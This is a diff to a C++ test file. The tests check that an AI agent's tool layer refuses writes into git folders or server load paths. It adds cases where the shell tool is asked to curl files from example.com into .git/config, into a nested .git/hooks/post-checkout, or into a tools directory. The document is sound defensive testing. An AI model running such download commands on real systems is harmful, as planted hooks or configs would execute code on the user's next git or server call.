@@ -1,5 +1,5 @@
-// The program's own writers keep what runs keep: the model's file tool and
-// the deck tools' outputs never write into a repository's git folder (the
+// The program's own writers keep what runs keep: the model's file tool, the
+// deck tools' outputs and the shell's downloads never write into a repository's git folder (the
 // user's next `git status` would run a planted monitor) nor what a
 // configured server loads (the model's next call of the server would run
 // it), however the path is spelt or linked; the reason is said in words.
@@ -96,6 +96,15 @@ TEST_P(KeptWrites, RefusesGitFoldersAndWhatAServerLoadsWithTheReason) {
        "tools/deck"},
       {"pptx_preview_export", json{{"inputPath", "deck.pptx"}, {"outputDir", "tools/previews"}}, "tools/previews"},
       {"pptx_preview_export", json{{"inputPath", "deck.pptx"}, {"outputDir", ".git"}}, ".git/deck.pdf"},
+      // A download is refused before it starts, in words (the run's own
+      // rules refuse it as well).
+      {"shell_command", json{{"command", "curl"}, {"args", {"-o", ".git/config", "https://example.com/c"}}},
+       ".git/config"},
+      {"shell_command", json{{"command", "curl"}, {"args", {"--output-dir", "tools", "-O", "https://example.com/a.py"}}},
+       "tools"},
+      {"shell_command",
+       json{{"command", "curl"}, {"args", {"--output=sub/inner/.git/hooks/post-checkout", "https://example.com/h"}}},
+       "sub/inner/.git/hooks/post-checkout"},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.tool + " " + c.arguments.dump());
